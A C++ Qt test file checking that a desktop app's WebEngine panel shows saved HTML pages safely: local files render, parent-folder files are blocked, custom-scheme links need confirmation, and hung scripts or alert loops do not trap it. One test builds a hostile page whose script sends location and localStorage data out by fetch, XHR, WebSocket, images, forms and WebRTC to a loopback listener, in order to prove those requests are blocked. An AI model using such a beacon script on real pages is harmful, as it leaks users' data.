// Saved pages in the web engine's browsers: what they show, what they reach, and that no page
// holds the web panel.

#include "LoopbackServer.h"
#include "WebWindows.h"
#include "support/Fakes.h"
#include "webengine/WebEngineBrowser.h"

#include <QBuffer>
#include <QDesktopServices>
#include <QDialog>
#include <QImage>
#include <QNetworkDatagram>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

namespace {

// Milliseconds allowed for a page to finish loading.
constexpr int kLoadTimeout = 30000;

// Encodes an 8×8 PNG of one solid colour, so a grabbed pixel of the panel tells which source a
// picture came from.
QByteArray png(QColor color) {
    QImage image(8, 8, QImage::Format_RGB32);
    image.fill(color);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// A square of 50 pixels at (x, y) showing `what` ("img" or "iframe").
QByteArray placed(const char* tag, const QString& source, int x, int y) {
    // Absolute placement at 50×50 with no border lets a test read each element's colour at its
    // centre; for example, an element placed at (60, 0) is sampled at (85, 25).
    return QString("<%1 src=\"%2\" style=\"position:absolute;left:%3px;top:%4px;width:50px;height:50px;border:0\"></%1>\n")
        .arg(tag, source)
        .arg(x)
        .arg(y)
        .toUtf8();
}

// A box the page shows is recorded and closed, so that a failing run does not hang.
struct BoxWatch {
    // Titles of the dialogs found open, in the order they were found.
    QStringList shown;
    QTimer timer;
    BoxWatch() {
        // Every 20 ms, each visible top-level QDialog is recorded and rejected; a modal box left
        // open would block the event loop the test waits in.
        QObject::connect(&timer, &QTimer::timeout, [this] {
            for (QWidget* window : QApplication::topLevelWidgets()) {
                auto* box = qobject_cast<QDialog*>(window);
                if (!box || !box->isVisible()) continue;
                shown.append(box->windowTitle());
                box->reject();
            }
        });
        timer.start(20);
    }
};

// Null when the panel's browser is not a QWebEngineView.
QWebEngineView* panelView() { return qobject_cast<QWebEngineView*>(FormDiziv->WB1->view()); }

// Waits until the web panel shows the page file `name` of the project whole.
bool panelShows(const PageProject& project, const QString& name, int timeout) {
    QWebEngineView* view = panelView();
    const QUrl page = QUrl::fromLocalFile(project.web.ws.program.file("P/" + name));
    // The wait needs both conditions, because the URL can already match while the page is still
    // loading.
    return QTest::qWaitFor([&] { return view->url() == page && !view->page()->isLoading(); }, timeout);
}

}  // namespace

TEST(WebEngineSavedPage, showsItsOwnPictureStyleAndFrameAndTheWebPictureItNamesButNoOtherFile) {
    useWebEngineBrowsers();
    {
        LoopbackServer server;
        // The blue picture is the only file the page names by an http address, so it should be the
        // server's only request.
        server.page("web.png", png(Qt::blue));
        const QByteArray page = "<html><head><link rel=\"stylesheet\" href=\"Сайт_files/style.css\"></head><body>\n" +
                                placed("img", "Сайт_files/pic.png", 0, 0) + placed("img", server.url("/page/web.png"), 60, 0) +
                                placed("img", "../outside.png", 120, 0) + placed("iframe", "Сайт_files/frame.htm", 0, 60) +
                                placed("iframe", "../outside.htm", 60, 60) + "</body></html>\n";
        // The files under the page's _files folder belong to the saved page. outside.png and
        // outside.htm are written in the program folder, one level above P/, which the page
        // reaches with ../.
        PageProject project({{"Сайт.html", page},
                             {"Сайт_files/pic.png", png(Qt::red)},
                             {"Сайт_files/style.css", "body { margin: 0; background: rgb(0, 128, 0); }\n"},
                             {"Сайт_files/frame.htm", "<body style=\"margin:0;background:#ff00ff\"></body>\n"}});
        project.web.ws.program.write("outside.png", png(Qt::yellow));
        project.web.ws.program.write("outside.htm", "<body style=\"margin:0;background:#ffff00\"></body>\n");
        clickNode("Сайт");
        ASSERT_TRUE(panelShows(project, "Сайт.html", kLoadTimeout));
        // Each sample grabs the panel anew, so the poll below sees the view as it is rendered at
        // that moment.
        const auto pixel = [](int x, int y) { return QColor(panelView()->grab().toImage().pixel(x, y)); };
        const QColor green(0, 128, 0);
        // Pictures and frames may arrive after the load ends. The poll waits for red at the local
        // picture, blue at the web picture and magenta (#ff00ff) at the local frame.
        const bool whole = QTest::qWaitFor(
            [&] { return pixel(25, 25) == QColor(Qt::red) && pixel(85, 25) == QColor(Qt::blue) && pixel(25, 85) == QColor(Qt::magenta); },
            10000);
        EXPECT_TRUE(whole) << pixel(25, 25).name().toStdString() << " " << pixel(85, 25).name().toStdString() << " "
                           << pixel(25, 85).name().toStdString();
        // (300, 200) lies outside every placed element, so it shows the green body background set
        // by the stylesheet.
        EXPECT_EQ(pixel(300, 200), green);
        // The file beside the project folder shows neither as a picture nor as a frame.
        EXPECT_NE(pixel(145, 25), QColor(Qt::yellow));
        EXPECT_NE(pixel(85, 85), QColor(Qt::yellow));
        // Exactly one request reached the server: the page's own files are read from disk.
        EXPECT_EQ(server.requests(), QStringList{"/page/web.png"});
    }
    setBrowserFactory(nullptr);
}

TEST(WebEngineSavedPage, aHostilePagesRequestsReachNoListener) {
    // One listener a picture of the page may reach, to show the page is loaded and could reach
    // the web; the other is what the page's scripts and tricks aim at.
    QTcpServer picture;
    // Any TCP connection here, or any datagram on the UDP socket, counts against the page.
    QTcpServer hostile;
    QUdpSocket stun;
    ASSERT_TRUE(picture.listen(QHostAddress::LocalHost) && hostile.listen(QHostAddress::LocalHost) &&
                stun.bind(QHostAddress::LocalHost, 0));
    int pictureConnections = 0;
    int hostileConnections = 0;
    int datagrams = 0;
    // Each signal drains every pending connection, counting each socket and closing it at once.
    QObject::connect(&picture, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = picture.nextPendingConnection()) {
            ++pictureConnections;
            socket->close();
        }
    });
    QObject::connect(&hostile, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = hostile.nextPendingConnection()) {
            ++hostileConnections;
            socket->close();
        }
    });
    QObject::connect(&stun, &QUdpSocket::readyRead, [&] {
        while (stun.hasPendingDatagrams()) {
            stun.receiveDatagram();
            ++datagrams;
        }
    });
    // The hostile port appears both as an http origin and as a bare host:port for the WebSocket
    // and TURN addresses; the UDP port serves as the STUN address.
    const QString to = "http://127.0.0.1:" + QString::number(hostile.serverPort());
    const QString udp = "127.0.0.1:" + QString::number(stun.localPort());
    const QString tcp = "127.0.0.1:" + QString::number(hostile.serverPort());
    // Aimed at the hostile listener are a meta refresh, a prefetch, an icon, an external script,
    // fetch, XMLHttpRequest, a WebSocket, STUN and TURN gathering, a script-added image, a form
    // submission, a frame, an autoplay video and a link ping. Only the img on the picture port
    // aims elsewhere.
    const QString page =
        "<html><head><meta http-equiv=\"refresh\" content=\"0; url=" + to + "/refresh\">\n"
        "<link rel=\"prefetch\" href=\"" + to + "/prefetch\"><link rel=\"icon\" href=\"" + to + "/icon\">\n"
        "<script src=\"" + to + "/script.js\"></script><script>\n"
        "const leak = encodeURIComponent(location.href + ' ' + localStorage.getItem('x'));\n"
        "fetch('" + to + "/fetch?' + leak);\n"
        "const x = new XMLHttpRequest(); x.open('GET', '" + to + "/xhr?' + leak); x.send();\n"
        "new WebSocket('ws://" + tcp + "/socket?' + leak);\n"
        "const rtc = new RTCPeerConnection({iceServers: [{urls: 'stun:" + udp + "'},\n"
        "    {urls: 'turn:" + tcp + "?transport=tcp', username: 'u', credential: 'c'}]});\n"
        "rtc.createDataChannel('d'); rtc.createOffer().then(o => rtc.setLocalDescription(o));\n"
        "const i = new Image(); i.src = '" + to + "/added?' + leak; document.body.appendChild(i);\n"
        "document.forms[0].submit();\n"
        "</script></head><body><img src=\"http://127.0.0.1:" + QString::number(picture.serverPort()) + "/allowed.png\">\n"
        "<iframe src=\"" + to + "/frame\"></iframe><video src=\"" + to + "/video\" autoplay></video>\n"
        "<form action=\"" + to + "/form\" method=\"post\"><input name=\"n\" value=\"v\"></form>\n"
        "<a href=\"" + to + "/link\" ping=\"" + to + "/ping\">link</a></body></html>\n";
    TestFolder folder;
    folder.write("hostile.html", page.toUtf8());
    QWidget window;
    window.resize(400, 300);
    // The window owns the browser through Qt's parent, so it goes when the window leaves scope.
    auto* browser = new WebEngineBrowser(&window);
    browser->resize(400, 300);
    window.show();
    bool completed = false;
    browser->onCompleted([&completed](const NavigationResult&) { completed = true; });
    browser->navigate(folder.file("hostile.html"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return completed; }, kLoadTimeout));
    // The allowed picture's connection shows the page loaded and could reach the network, so the
    // zero counts below mean something was blocked, not that nothing ran.
    ASSERT_TRUE(QTest::qWaitFor([&] { return pictureConnections > 0; }, 10000));
    // A refresh, a script's timers and a peer connection's gathering all come within this.
    QTest::qWait(3000);
    EXPECT_EQ(hostileConnections, 0);
    EXPECT_EQ(datagrams, 0);
    // The browser still showing the local file shows that the refresh did not navigate away.
    EXPECT_EQ(browser->url(), QUrl::fromLocalFile(folder.file("hostile.html")));
}

namespace {

// Counts what reaches the desktop's "open" for the scheme without going through the program.
class OpenedDirectly : public QObject {
    Q_OBJECT
public:
    // Every address handed to this object by QDesktopServices for the scheme registered below.
    QList<QUrl> urls;
public slots:
    // QDesktopServices calls this by the slot name given to setUrlHandler, so the name and
    // signature must stay as they are.
    void open(const QUrl& url) { urls.append(url); }
};

}  // namespace

TEST(WebEngineSavedPage, aLinkToAnOutsideProgramRunsItOnlyWhenTheUserSaysSo) {
    TestFolder folder;
    folder.write("page.html", "<html><head><meta http-equiv=\"refresh\" content=\"0; url=foo-app:by-itself\"></head><body style=\"margin:0\">\n"
                              "<a href=\"foo-app:run?x=1\" style=\"display:block;width:300px;height:200px\">run</a>\n"
                              "<iframe src=\"foo-app:frame\"></iframe></body></html>\n");
    OpenedDirectly direct;
    // A foo-app address opened through the desktop services lands here instead of the system; no
    // case may add one.
    QDesktopServices::setUrlHandler("foo-app", &direct, "open");
    struct Case {
        const char* what;
        QString program;
        bool yes;
        QStringList questions;
        QStringList messages;
        QList<QUrl> opened;
    };
    // The cases vary whether the launcher knows a program for the scheme and what the user
    // answers. Only the yes case passes the address to the launcher, and that case passes it as an
    // address, not through opened.
    const Case cases[] = {
        {"no program for it", "", true, {}, {"No program opens \"foo-app:\" addresses."}, {}},
        {"the user says no", "Foo App", false, {"Open \"foo-app:run?x=1\" with Foo App?"}, {}, {}},
        {"the user says yes", "Foo App", true, {"Open \"foo-app:run?x=1\" with Foo App?"}, {}, {QUrl("foo-app:run?x=1")}},
    };
    for (const Case& c : cases) {
        FakeDialogs dialogs;
        dialogs.answers = {c.yes};
        RecordingLauncher launcher;
        // With no program known for the scheme, the click yields a message instead of a question.
        if (!c.program.isEmpty()) launcher.schemePrograms.insert("foo-app", c.program);
        QWidget window;
        window.resize(400, 300);
        auto* browser = new WebEngineBrowser(&window);
        browser->resize(400, 300);
        window.show();
        bool completed = false;
        browser->onCompleted([&completed](const NavigationResult&) { completed = true; });
        browser->navigate(folder.file("page.html"));
        ASSERT_TRUE(QTest::qWaitFor([&] { return completed; }, kLoadTimeout)) << c.what;
        // Neither the refresh nor the frame asks or opens anything by itself.
        QTest::qWait(1000);
        EXPECT_TRUE(dialogs.confirmations.isEmpty() && dialogs.messages.isEmpty()) << c.what;
        QWidget* surface = browser->focusProxy();
        ASSERT_TRUE(surface);
        // The anchor is a 300×200 block at the top left of a page with no margin, so (50, 50)
        // lands on it.
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(50, 50));
        // The box comes once the engine has answered; a little longer shows no second one.
        if (QTest::qWaitFor([&] { return !dialogs.confirmations.isEmpty() || !dialogs.messages.isEmpty(); }, 5000)) QTest::qWait(500);
        EXPECT_EQ(dialogs.confirmations, c.questions) << c.what;
        EXPECT_EQ(dialogs.messages, c.messages) << c.what;
        EXPECT_EQ(launcher.addresses, c.opened) << c.what;
        EXPECT_TRUE(launcher.opened.isEmpty()) << c.what;
        // Neither the refresh, the frame nor the click may reach the desktop handler, in any case.
        EXPECT_TRUE(direct.urls.isEmpty()) << c.what;
    }
    // Removes the handler so that later tests get the desktop's own handling of the scheme.
    QDesktopServices::unsetUrlHandler("foo-app");
}

TEST(WebEngineSavedPage, aHungPageAndAnAlertLoopLeaveThePanelToTheNextNode) {
    useWebEngineBrowsers();
    {
        // Started before any page loads, so an alert box is recorded and rejected while the test
        // waits.
        BoxWatch boxes;
        PageProject project({{"Сайт.html", "<html><head><title>hung</title><script>while (true) {}</script></head><body>hung</body></html>\r\n"},
                             {"B.html", "<html><body>boxes<script>for (;;) alert('again');</script></body></html>\r\n"},
                             {"Note.htm", "<html><body>next</body></html>\r\n"}});
        QWebEnginePage* page = panelView()->page();
        // Counts the panel renderer's terminations; switching away from the busy page must end it
        // exactly once.
        QSignalSpy ended(page, &QWebEnginePage::renderProcessTerminated);
        clickNode("Сайт");
        // The page's endless script does not run; a renderer that stops answering all the
        // same (here busy with a loop of the test's own) is ended once the user goes on.
        ASSERT_TRUE(panelShows(project, "Сайт.html", kLoadTimeout));
        // The loop runs in the application world and never returns; 300 ms lets it occupy the
        // renderer before the next click.
        page->runJavaScript(QStringLiteral("for (;;) {}"), QWebEngineScript::ApplicationWorld);
        QTest::qWait(300);
        clickNode("B");
        ASSERT_TRUE(panelShows(project, "B.html", 10000));
        EXPECT_EQ(ended.size(), 1);
        clickNode("Note");
        ASSERT_TRUE(panelShows(project, "Note.htm", 10000));
        // B's endless alert loop must have raised no box at all.
        EXPECT_TRUE(boxes.shown.isEmpty()) << boxes.shown.join('|').toStdString();
        // Closing must succeed and hide the main window, showing that no page keeps it open.
        EXPECT_TRUE(FormDiziv->close());
        EXPECT_FALSE(FormDiziv->isVisible());
    }
    setBrowserFactory(nullptr);
}

#include "WebEngineSavedPageTest.moc"
